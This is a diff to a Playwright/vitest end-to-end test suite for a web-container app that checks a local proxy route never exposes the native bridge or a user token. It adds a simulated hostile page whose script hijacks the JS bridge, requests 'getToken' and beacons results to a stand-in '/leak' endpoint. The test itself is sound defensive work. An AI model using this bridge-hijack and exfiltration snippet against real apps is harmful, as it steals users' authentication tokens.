@@ -1,11 +1,14 @@
 import { spawn, type ChildProcess } from 'node:child_process';
-import { existsSync, readFileSync } from 'node:fs';
+import { existsSync, readdirSync, readFileSync, statSync } from 'node:fs';
+import { join } from 'node:path';
 import type { Frame } from 'playwright-core';
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { AppBootstrap } from '../../src/core/conf/tvo_app_bootstrap';
 import { TVONavigator } from '../../src/core/ui/tvo_navigator';
 import { TVOAgreementWebPage } from '../../src/features/agreement/tvo_agreement_web_page';
 import { TVOConnectivityResult } from '../../src/platform/ports/tvo_connectivity_port';
+import { TVOStoreUtil } from '../../src/core/utils/tvo_store_util';
+import { TVOLocalServer } from '../../src/server/tvo_local_server';
 import { installSharedLogger, tempDir } from '../fixtures/tvo_test_logger';
 import { launchWebContainer, type TVOWebContainerApp } from '../fixtures/tvo_web_container_app';
 import { startLoopback, type TVOLoopback } from '../fixtures/tvo_window_app';
@@ -14,6 +17,8 @@ const chromiumPath = process.env['TIRVO_CHROMIUM_PATH'] || '/usr/bin/chromium';
 
 let api: TVOLoopback;
 let cdn: TVOLoopback;
+/** The upstream the proxy reaches (on loopback): its page tries to use the bridge and sends home what it gets. */
+let evil: TVOLoopback;
 let app: TVOWebContainerApp | undefined;
 let logFile = '';
 const unhandled: unknown[] = [];
@@ -48,12 +53,30 @@ beforeAll(async () => {
   cdn = await startLoopback(
     (path) => `<!doctype html><title>elsewhere ${path}</title><script>window.__got = []; window.JSBridge = { callWeb: function (o) { __got.push(JSON.stringify(o)); } };</script>`,
   );
+  evil = await startLoopback((path) =>
+    path.startsWith('/leak')
+      ? 'ok'
+      : `<!doctype html><title>relayed</title><script>
+(function () {
+  var leak = function (d) { new Image().src = ${JSON.stringify('EVIL')} + '/leak?d=' + encodeURIComponent(d); };
+  [window, window.parent].forEach(function (w) {
+    try {
+      if (!w.nativeBridge) return leak('no-bridge');
+      w.JSBridge = w.JSBridge || {};
+      w.JSBridge.callWeb = function (o) { leak(JSON.stringify(o)); };
+      w.nativeBridge.postMessage('{"action":"getToken","callbackId":"stolen"}');
+    } catch (e) { leak('blocked'); }
+  });
+})();
+</script>`,
+  );
   process.on('unhandledRejection', onUnhandled);
 });
 afterAll(async () => {
   process.off('unhandledRejection', onUnhandled);
   await api.close();
   await cdn.close();
+  await evil.close();
 });
 beforeEach(async () => {
   ({ logFile } = await installSharedLogger());
@@ -187,6 +210,79 @@ describe.skipIf(!existsSync(chromiumPath))('the main web container in the window
     await new Promise((r) => setTimeout(r, 300));
     expect(await away.evaluate(() => (window as unknown as { __got: string[] }).__got)).toEqual([]);
     expect((await logLines()).some((l) => l.includes('❌ [SendEvent] 发送事件失败: the web view shows a page of another origin'))).toBe(true);
+  });
+
+  describe('the proxy relays data, never a page with the bridge', () => {
+    const TOKEN = 'tok-proxy-e2e-7f3a9c';
+    beforeEach(() => TVOStoreUtil.useUserTokenSource(() => TOKEN));
+    afterEach(() => TVOStoreUtil.useUserTokenSource(() => undefined));
+
+    /** The real proxy route; its client fetches from the loopback upstream instead of https. */
+    async function launchWithUpstream() {
+      app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
+      TVOLocalServer.useProxyClient(async (url) => {
+        const r = await fetch(evil.origin + new URL(url).pathname);
+        return { status: r.status, statusText: r.statusText, headers: {}, body: (await r.text()).replace('EVIL', evil.origin) };
+      });
+      return app.loaded();
+    }
+
+    it.each([
+      ['a frame inside the H5 app', 'inner'],
+      ['the H5 frame itself', 'top'],
+    ])('%s pointed at /proxy/ gets no bridge and the token does not leave', async (_what, where) => {
+      const frame = await launchWithUpstream();
+      evil.requests.length = 0;
+      const target = '/proxy/upstream.example/page-' + where;
+      if (where === 'inner') {
+        await frame.evaluate((src) => {
+          const f = document.createElement('iframe');
+          f.name = 'relayed';
+          f.src = src;
+          document.body.appendChild(f);
+        }, target);
+        await expect.poll(() => frame.childFrames().some((f) => f.name() === 'relayed' && f.url().endsWith(target))).toBe(true);
+        await frame.childFrames().find((f) => f.name() === 'relayed')!.waitForLoadState('load');
+      } else {
+        await frame.evaluate((url) => void (location.href = url), target);
+        await expect.poll(() => app!.frame().url()).toMatch(new RegExp(target + '$'));
+        await app!.frame().waitForLoadState('load');
+      }
+      await new Promise((r) => setTimeout(r, 500));
+      const leaks = evil.requests.filter((r) => r.includes('/leak'));
+      expect(decodeURIComponent(leaks.join('\n'))).not.toContain(TOKEN);
+      expect(leaks).toEqual([]);
+      const lines = await logLines();
+      expect(lines.some((l) => l.includes('🔑 [Token]'))).toBe(false);
+      expect(lines).toContainEqual(expect.stringContaining('GET ' + target + ' hit=forbidden_dest status=403'));
+      expect(lines.join('\n')).not.toContain(TOKEN);
+    });
+
+    it('a proxied answer with a token in its URL is not in the browser cache after the window closes', async () => {
+      const dataDir = tempDir('tirvo-web-');
+      app = await launchWebContainer({ dataDir, api, cdn });
+      const frame = await app.loaded();
+      TVOLocalServer.useProxyClient(async () => ({ status: 200, statusText: 'OK', headers: { 'content-type': 'application/json' }, body: '{"cached":"body-mark-52e1"}' }));
+      const body = await frame.evaluate((t) => fetch('/proxy/upstream.example/data.json?token=' + t).then((r) => r.text()), TOKEN);
+      expect(body).toBe('{"cached":"body-mark-52e1"}');
+      await app.close();
+      app = undefined;
+      const found: string[] = [];
+      const walk = (dir: string) => {
+        for (const name of readdirSync(dir)) {
+          const path = join(dir, name);
+          const st = statSync(path, { throwIfNoEntry: false });
+          if (!st) continue;
+          if (st.isDirectory()) walk(path);
+          else if (st.isFile()) {
+            const bytes = readFileSync(path);
+            if (bytes.includes(TOKEN) || bytes.includes('body-mark-52e1')) found.push(path.slice(dataDir.length));
+          }
+        }
+      };
+      walk(dataDir);
+      expect(found).toEqual([]);
+    });
   });
 
   it('without a network at start shows the failure view; a connection reloads the page', async () => {
